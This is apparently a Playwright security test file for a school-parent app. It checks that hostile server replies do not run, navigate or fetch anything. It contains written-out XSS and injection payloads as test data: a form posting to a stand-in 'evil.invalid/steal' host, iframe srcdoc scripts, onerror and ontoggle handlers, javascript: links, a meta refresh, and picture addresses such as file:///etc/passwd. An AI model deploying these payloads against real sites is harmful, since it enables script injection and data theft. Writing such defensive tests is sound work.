/*
 * Feeds the app hostile server replies and checks that nothing in them runs, navigates, opens a
 * window or is requested. Faults plant the payloads and recordAddresses starts listening before
 * launch, so the whole visit is covered from its first request. Payload scripts report through one
 * shared window property, read by pwned, while expectOnlyWebPictures inspects the picture
 * addresses left in the page.
 */
import type { Page } from '@playwright/test';
import { expect, signedInParent, test } from './support/fixtures';
import { pageIdle } from './support/waits';
import { jsonReply, openFromDrawer } from './support/schoolInfo';

/**
 * Replies written by a hostile or broken server: markup that tries to run, navigate or submit,
 * and picture addresses that are not web addresses. None of it may do anything.
 */

/** Every request the page makes, by address. */
function recordAddresses(page: Page) {
  // The returned array is live: it keeps growing after the call, so tests read it at the end.
  const seen: string[] = [];
  page.on('request', (request) => seen.push(request.url()));
  return seen;
}
/**
 * Payloads write different numbers to this property, so a failure hints at which one ran;
 * undefined means that none did.
 */
const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned);

/** Every picture on the page has a web address (or one relative to the app's own). */
async function expectOnlyWebPictures(page: Page) {
  const sources = await page
    .locator('img')
    .evaluateAll((images) => images.map((image) => image.getAttribute('src') ?? ''));
  // A relative address stays on the app's own origin; any other scheme must not be there.
  expect(
    sources.filter((source) => /^\s*[a-z][a-z\d+.-]*:/i.test(source) && !/^\s*https?:/i.test(source)),
  ).toEqual([]);
}

/**
 * Order matters to the tests below: the achievement uses the first entry and the gallery tap opens
 * the third.
 */
const NOT_WEB = [
  'javascript:window.__pwned=1',
  'file:///etc/passwd',
  'data:image/svg+xml,<svg onload="window.__pwned=2"/>',
  'ftp://127.0.0.1/x.png',
  'intent://scan#Intent;end',
];

test('About HTML with forms, frames, refreshes and script addresses does nothing', async ({
  page,
  launch,
  demo,
}) => {
  // Names ending in .invalid are reserved and never resolve, so a request that got out would reach
  // no server but would still be recorded.
  const payload = [
    '<p>Welcome</p>',
    '<form action="https://evil.invalid/steal" method="post"><input name="q" value="x"><button type="submit">Send</button></form>',
    '<iframe src="https://evil.invalid/frame"></iframe><iframe srcdoc="<script>parent.__pwned=3</script>"></iframe>',
    '<object data="https://evil.invalid/o.swf"></object><embed src="https://evil.invalid/e.swf">',
    '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">',
    '<base href="https://evil.invalid/">',
    '<svg><script>window.__pwned=4</script><a xlink:href="javascript:window.__pwned=5"><text>svg link</text></a></svg>',
    '<img src="javascript:window.__pwned=6"><img src="x" onerror="window.__pwned=7">',
    '<a href="javascript:window.__pwned=8">script link</a> <a href="https://evil.invalid/page" target="_blank">web link</a>',
    '<details open ontoggle="window.__pwned=9"><summary>more</summary></details>',
  ].join('');
  await demo.fault('/api/V1/parent/about-us', jsonReply({ status: 200, data: payload }));
  const seen = recordAddresses(page);
  await launch({ seed: signedInParent });
  // Opening About leaves the address as it is, so any difference at the end means that a refresh,
  // form or link moved the page.
  const appAddress = page.url();
  await openFromDrawer(page, 'About');
  const html = page.getByTestId('about-html');
  // Waits for the harmless paragraph first. The zero count that follows would also pass on a
  // container still empty.
  await expect(html.locator('p')).toHaveText('Welcome');

  await expect(html.locator('form, input, button, iframe, object, embed, meta, base, script')).toHaveCount(0);
  for (const name of ['script link', 'web link', 'svg link']) {
    // A link may have been removed or kept without its target, and both are acceptable, so it is
    // clicked only if present. dispatchEvent sends the click without requiring the link to be
    // visible or uncovered.
    const link = html.getByText(name);
    if ((await link.count()) > 0) await link.first().dispatchEvent('click');
  }
  // Once every picture has loaded or failed and the page has run what the clicks started, a
  // handler or a refresh that survived would have acted.
  await expect
    .poll(() =>
      html
        .locator('img')
        .evaluateAll((images) => images.every((image) => (image as HTMLImageElement).complete)),
    )
    .toBe(true);
  await pageIdle(page);
  expect(await pwned(page)).toBeUndefined();
  expect(page.url()).toBe(appAddress);
  // A web link with target _blank would open a second page, whose requests the recorder on this
  // page would not see.
  expect(page.context().pages()).toHaveLength(1);
  await expectOnlyWebPictures(page);
  expect(seen.filter((address) => address.includes('evil.invalid'))).toEqual([]);
  await expect(page.getByTestId('about-screen').locator('.header-standard')).toBeVisible();
});

test('picture addresses that are not web addresses are never loaded', async ({ page, launch, demo }) => {
  await demo.fault(
    '/api/V1/parent/gallery-list',
    jsonReply({
      status: 200,
      data: NOT_WEB.map((address, i) => ({
        gallery_title: `Gallery ${i}`,
        gallery_desc: '',
        gallery_images: [{ gallery_images: address }],
      })),
    }),
  );
  await demo.fault(
    '/api/V1/parent/achievement',
    jsonReply({
      status: 200,
      data: [
        {
          id: '1',
          achive_title: 'Trophy',
          achive_description: 'Won',
          achive_image: NOT_WEB[0],
          achive_date: '2025-02-14',
        },
      ],
    }),
  );
  const seen = recordAddresses(page);
  await launch({ seed: signedInParent });
  await openFromDrawer(page, 'Gallery');
  const grid = page.getByTestId('gallery-grid');
  // One error tile for each bad address: the galleries are still listed, and only their pictures
  // are refused.
  await expect(grid.getByTestId('gallery-picture-error')).toHaveCount(NOT_WEB.length);
  // The third cell holds the data: SVG, an address a browser could really draw as a picture, so
  // the carousel is tested with the likeliest one to get through.
  await grid.locator('.gallery__cell').nth(2).tap();
  await expect(page.getByTestId('gallery-carousel')).toBeVisible();
  await expectOnlyWebPictures(page);
  // The first step back closes the carousel and the second leaves the gallery, so that the drawer
  // can be used again.
  await page.goBack();
  await page.goBack();

  await openFromDrawer(page, 'Achievements');
  const card = page.getByTestId('achievement-card');
  await expect(card.getByTestId('achievement-broken-image')).toBeVisible();
  await card.getByRole('button', { name: /Open picture/ }).tap();

  await expectOnlyWebPictures(page);
  expect(seen.filter((address) => !/^https?:/.test(address))).toEqual([]);
  expect(await pwned(page)).toBeUndefined();
});
